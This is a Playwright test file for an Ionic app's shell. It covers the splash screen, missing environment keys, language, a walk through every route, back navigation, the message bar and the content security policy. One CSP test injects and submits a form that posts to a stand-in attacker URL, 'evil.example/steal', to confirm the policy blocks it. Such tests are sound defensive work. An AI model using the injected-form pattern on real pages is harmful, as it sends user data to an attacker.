/*
 * Drives the app's shell in a browser: start-up, language, navigation, the message bar and the
 * page's content security policy. Server faults and network routes that a start-up test depends on
 * are set before openApp runs, because the app acts on them while it loads. Tests that jump to a
 * page without tapping go through the __norva object on window. The full walk takes its route
 * names from the app's own source, so a name added there is walked as well.
 */
import { allRouteNames } from '../src/routes/route_names';
import { expect, test, WALK_TIMEOUT_MS } from './fixtures';

test('the app starts at phone size on the splash', async ({ server, openApp }) => {
  // The splash stays while the server has not answered its health check.
  await server.control('/faults', { path: '/api/Health/check', delayMs: 20_000, times: 1 });
  // The app opens only after the fault is set. Without the 20-second delay the health answer could
  // arrive first and the splash could be gone before the checks below see it.
  const page = await openApp();
  await expect(page.locator('[data-route="splash"]')).toBeVisible();
  await expect(page.getByRole('img', { name: 'Norva' })).toBeVisible();
  await expect(page.locator('html')).toHaveAttribute('lang', 'es');
});

test('a missing environment key stops start-up with a screen naming it', async ({
  page,
  server,
  openApp,
}) => {
  // Registered before openApp, since start-up is when the key is missed. The handler passes on the
  // server's own file with one key taken out, so the other settings stay valid and cannot cause
  // the failure.
  await page.route('**/.env', async (route) => {
    const answer = await fetch(`${server.url}/.env`);
    // With the m flag, ^ and $ match at line breaks, so the CLIENT_ID line turns into an empty
    // line and its neighbours stay as they were.
    const text = (await answer.text()).replace(/^CLIENT_ID=.*$/m, '');
    await route.fulfill({ status: 200, contentType: 'text/plain', body: text });
  });
  await openApp();
  await expect(page.getByRole('alert')).toContainText('CLIENT_ID');
  await expect(page.locator('[data-route="splash"]')).toHaveCount(0);
});

test('a saved language of "en" starts in English', async ({ openApp }) => {
  const page = await openApp({ preferences: { localeLanguageCode: 'en' } });
  await expect(page.locator('html')).toHaveAttribute('lang', 'en');
});

/**
 * Types the object the tests use to navigate. The browser's Window type does not declare it, hence
 * the casts through unknown inside page.evaluate.
 */
interface NorvaWindow {
  __norva: { navigate(route: string, args?: Record<string, unknown>): void; currentRoute(): string };
}

test('every named route opens its page', async ({ openApp }) => {
  test.setTimeout(WALK_TIMEOUT_MS);
  const page = await openApp();
  const errors: string[] = [];
  // The list is never cleared during the walk. The check at the end of each round therefore stops
  // at the first page with an uncaught error, and an error that arrives late is reported under the
  // next route's name.
  page.on('pageerror', (error) => errors.push(error.message));
  await expect(page.getByTestId('login-page')).toBeVisible();
  for (const name of allRouteNames.filter((route) => route !== 'splash')) {
    // The biometric offer needs the credentials it was opened with; without them it leaves.
    const args = name === 'BiometricsConditions' ? { email: 'demo@norva.test', password: 'x' } : undefined;
    // The callback runs in the browser and cannot see the test's variables, and evaluate takes a
    // single argument, so name and arguments travel together as one tuple.
    await page.evaluate(
      ([route, routeArgs]) =>
        (window as unknown as NorvaWindow).__norva.navigate(route as string, routeArgs as never),
      [name, args] as const,
    );
    await expect
      .poll(() => page.evaluate(() => (window as unknown as NorvaWindow).__norva.currentRoute()), name)
      .toBe(name);
    // Ionic keeps earlier pages in the outlet while newer ones lie on top, so the last page that
    // is not hidden is the one just opened.
    await expect(
      page.locator('ion-router-outlet > .ion-page:not(.ion-page-hidden)').last(),
      name,
    ).toBeVisible();
    // Loading has to end before the button check below: a count of zero would also hold on a page
    // that has not drawn its buttons yet.
    await expect(page.getByTestId('page-loading')).toHaveCount(0);
    // No control of the toolkit names itself in English on a Spanish page.
    await expect(
      page
        .locator('ion-router-outlet > .ion-page:not(.ion-page-hidden)')
        .last()
        .getByRole('button', { name: /^(back|show password|hide password)$/i }),
      name,
    ).toHaveCount(0);
    // A page that entered the stack must end its entry drawn, not left transparent.
    await expect(page.locator('ion-router-outlet > .ion-page-invisible')).toHaveCount(0);
    expect(errors, `${name}: ${errors.join('; ')}`).toEqual([]);
  }
});

test("the browser's back button goes back one page inside the app", async ({ openApp }) => {
  const page = await openApp();
  await expect(page.getByTestId('login-page')).toBeVisible();
  await page.evaluate(() => (window as unknown as NorvaWindow).__norva.navigate('ForgotPasswordPage'));
  await expect(page.getByTestId('forgot-password-email')).toBeVisible();
  await page.goBack();
  await expect(page.getByTestId('login-page')).toBeVisible();
  // At the first page there is nowhere to go back to, and the app stays.
  await page.goBack();
  await expect(page.getByTestId('login-page')).toBeVisible();
});

test('one message bar at a time: a new one takes the place of the shown one, under the back arrow', async ({
  openApp,
}) => {
  const page = await openApp();
  await expect(page.getByTestId('login-page')).toBeVisible();
  await page.evaluate(() => (window as unknown as NorvaWindow).__norva.navigate('ForgotPasswordPage'));
  const continueButton = page.getByTestId('forgot-password-continue');
  const bars = page.locator('.message-bar');
  // Four taps without a pause on an empty address would stack four bars if each message added its
  // own; the count must still be one.
  for (let tap = 0; tap < 4; tap++) await continueButton.click();
  await expect(bars).toHaveCount(1);
  await expect(bars).toContainText('El correo electrónico es requerido');
  await page.getByTestId('forgot-password-email').locator('input').fill('not-an-address');
  await continueButton.click();
  await expect(bars).toHaveCount(1);
  await expect(bars).toContainText('Correo electrónico no válido');

  const back = page.getByTestId('forgot-password-back');
  const [barBox, backBox] = [await bars.boundingBox(), await back.boundingBox()];
  // A missing box is null, which makes the expression null and fails toBe(true). With an arrow at
  // y 10 and 44 high, the bar has to start at 54 or lower.
  expect(barBox && backBox && barBox.y >= backBox.y + backBox.height).toBe(true);
  // The back arrow still answers while the bar shows.
  await back.click();
  await expect(page.getByTestId('login-page')).toBeVisible();

  await page.getByTestId('login-continue').click();
  await expect(bars).toHaveCount(1);
  await page.getByRole('button', { name: 'Cerrar' }).click();
  await expect(bars).toHaveCount(0);
});

test("the page's security policy posts no form and reaches no origin but the configured ones", async ({
  server,
  openApp,
}) => {
  const page = await openApp();
  await expect(page.getByTestId('login-page')).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("form-action 'none'");
  expect(policy).toContain("img-src 'self' data: blob:");
  // Fails on a bare https: source, which would admit any https host. The lookahead lets a full
  // origin through, because there the scheme is followed by two slashes.
  expect(policy).not.toMatch(/https:(?!\/\/)/);
  // A form that found its way into the page cannot send anything anywhere.
  const violation = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        // The listener is attached before submit so the event cannot be missed. If the policy let
        // the form through, the promise would not resolve with this directive and the test would
        // fail.
        document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), {
          once: true,
        });
        const form = document.createElement('form');
        form.action = 'https://evil.example/steal';
        form.method = 'post';
        document.body.append(form);
        form.submit();
      }),
  );
  expect(violation).toBe('form-action');
  expect(new URL(page.url()).host).toBe(new URL(server.url).host);
});
